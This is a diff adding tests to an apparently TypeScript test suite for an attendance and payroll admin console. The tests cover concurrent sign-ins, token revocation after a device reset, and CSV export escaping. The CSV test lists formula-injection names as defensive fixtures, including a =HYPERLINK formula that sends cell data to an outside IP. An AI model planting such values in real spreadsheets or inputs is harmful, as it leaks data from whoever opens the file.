@@ -1,6 +1,7 @@
 // The administrator's console over real sockets: sign-in and its lock-out,
 // sessions, the guards of every form, one firm per administrator, the
 // changes each page makes through the admin rules, and bad input.
+import { spawnSync } from 'node:child_process';
 import path from 'node:path';
 import { verifyPassword } from '../src/rules/passwords';
 import { startServices } from '../src/services';
@@ -9,7 +10,7 @@ import { FORM_LIMIT } from '../src/console/console_server';
 import { JPEG_PHOTO } from './pictures';
 import { connect, parseAnswer } from './raw_http';
 import { testDatabase } from './test_db';
-import { CODE, FIRM, loginUrl, multipartBody, postUpdate, request } from './fixture';
+import { CODE, FIRM, loginUrl, multipartBody, postUpdate, query, request } from './fixture';
 import {
   ADMIN,
   ADMIN_PASSWORD,
@@ -106,6 +107,13 @@ describe('signing in', () => {
     expect(right.body).toContain('Too many failed sign-ins. Try again in 15 minutes.');
     f.setNow(new Date(f.now().getTime() + 15 * 60 * 1000 + 1));
     expect((await f.client().signIn(FIRM, ADMIN, ADMIN_PASSWORD)).statusCode).toBe(303);
+  });
+
+  it('lets in 10 sign-ins of the right password sent at once: none is answered as locked', async () => {
+    const answers = await Promise.all(
+      Array.from({ length: 10 }, () => f.client().signIn(FIRM, ADMIN, ADMIN_PASSWORD)),
+    );
+    expect(answers.map((a) => a.statusCode)).toEqual(Array(10).fill(303));
   });
 
   it('limits failed sign-ins per client address, whichever names they try', async () => {
@@ -455,6 +463,30 @@ describe('changes through the admin rules', () => {
     expect(c.page).toContain('Bound to a phone');
     expect((await c.post(`/employees/${e.id}/reset-device`, {})).statusCode).toBe(303);
     expect((await f.call({ url: loginUrl({ device: 'phone-B' }) })).statusCode).toBe(200);
+  });
+
+  it("resets the bound device: the old phone's token opens nothing any more", async () => {
+    const g = await makeConsoleFixture({ fixture: { tokens: { required: true } } });
+    try {
+      const firm = (await g.store.firmByName(FIRM))!;
+      const e = (await g.store.employeeByCode(firm.id, CODE))!;
+      const old = (await g.call({ url: loginUrl({ device: 'phone-A' }) })).json<{ token: string }>()
+        .token;
+      const history = () =>
+        g.call({
+          url:
+            '/Worqly_Dovrane_EmpAttedHistory' +
+            query({ ServeName: FIRM, EmpCode: CODE, atn_year: '2024', atn_month: '3' }),
+          headers: { authorization: `Bearer ${old}` },
+        });
+      expect((await history()).statusCode).toBe(200);
+      const c = await g.signedIn();
+      await c.get(`/employees/${e.id}/edit`);
+      expect((await c.post(`/employees/${e.id}/reset-device`, {})).statusCode).toBe(303);
+      expect((await history()).json()).toMatchObject({ status: 'NoToken' });
+    } finally {
+      await g.close();
+    }
   });
 
   it('deactivates: no more logins or attendance; the month still lists them', async () => {
@@ -908,6 +940,70 @@ describe('the month', () => {
       'empCode,name,branch,present,absent,holiday,leave,late,absentForLate,finalPresents,overtimeHours,gross,salary',
     );
     expect(row.split(',').slice(0, 6)).toEqual(['E1', 'Asha Rao', 'Main Gate', '2', '14', '3']);
+  });
+});
+
+describe('the month as CSV', () => {
+  // Names as an attacker (or a typing accident) may give them: each would run,
+  // or hide something, in a spreadsheet if written as it stands.
+  const NAMES = [
+    '=HYPERLINK("http://203.0.113.9/?"&B2,"Open")',
+    '+1 (555) 0100',
+    '-2+3',
+    '@SUM(A1:A9)',
+    '\tcmd',
+    '\rcmd',
+  ];
+
+  /**
+   * `report --csv` of February 2024, run as an administrator runs it, on the
+   * fixture's database: a month over by the clocks of both.
+   */
+  function reportCsvCommand(): string {
+    const res = spawnSync(
+      process.execPath,
+      ['--import', 'tsx', 'service/src/cli.ts', 'report', '--firm', FIRM, '--csv'].concat([
+        '--year',
+        '2024',
+        '--month',
+        '2',
+      ]),
+      {
+        cwd: path.resolve(__dirname, '..', '..'),
+        encoding: 'utf8',
+        env: { ...process.env, ...f.db.env },
+      },
+    );
+    expect(res.status).toBe(0);
+    return res.stdout;
+  }
+
+  it("writes each text that begins like a formula with a leading ', byte for byte as report --csv does", async () => {
+    for (const [i, name] of NAMES.entries()) {
+      await f.admin.addEmployee({
+        firm: FIRM,
+        code: `F${i}`,
+        name,
+        siteId: f.homeSite,
+        salary: 1000,
+        password: 'pw',
+        joinedOn: { year: 2024, month: 1, day: 1 },
+      });
+    }
+    const csv = await (await f.signedIn()).get('/month.csv?month=2024-02');
+    const lines = csv.body.trimEnd().split('\n');
+    const names = lines.slice(1).map((l) => /^F\d,([\s\S]*),Main Gate,/.exec(l)?.[1]);
+    expect(names.filter((n) => n !== undefined)).toEqual([
+      '"\'=HYPERLINK(""http://203.0.113.9/?""&B2,""Open"")"',
+      "'+1 (555) 0100",
+      "'-2+3",
+      "'@SUM(A1:A9)",
+      "'\tcmd",
+      '"\'\rcmd"',
+    ]);
+    // Numbers stay numbers: the salary of the last line is as it was.
+    expect(lines.at(-1)!.split(',').at(-2)).toBe('1000.00');
+    expect(csv.raw.equals(Buffer.from(reportCsvCommand(), 'utf8'))).toBe(true);
   });
 });
 
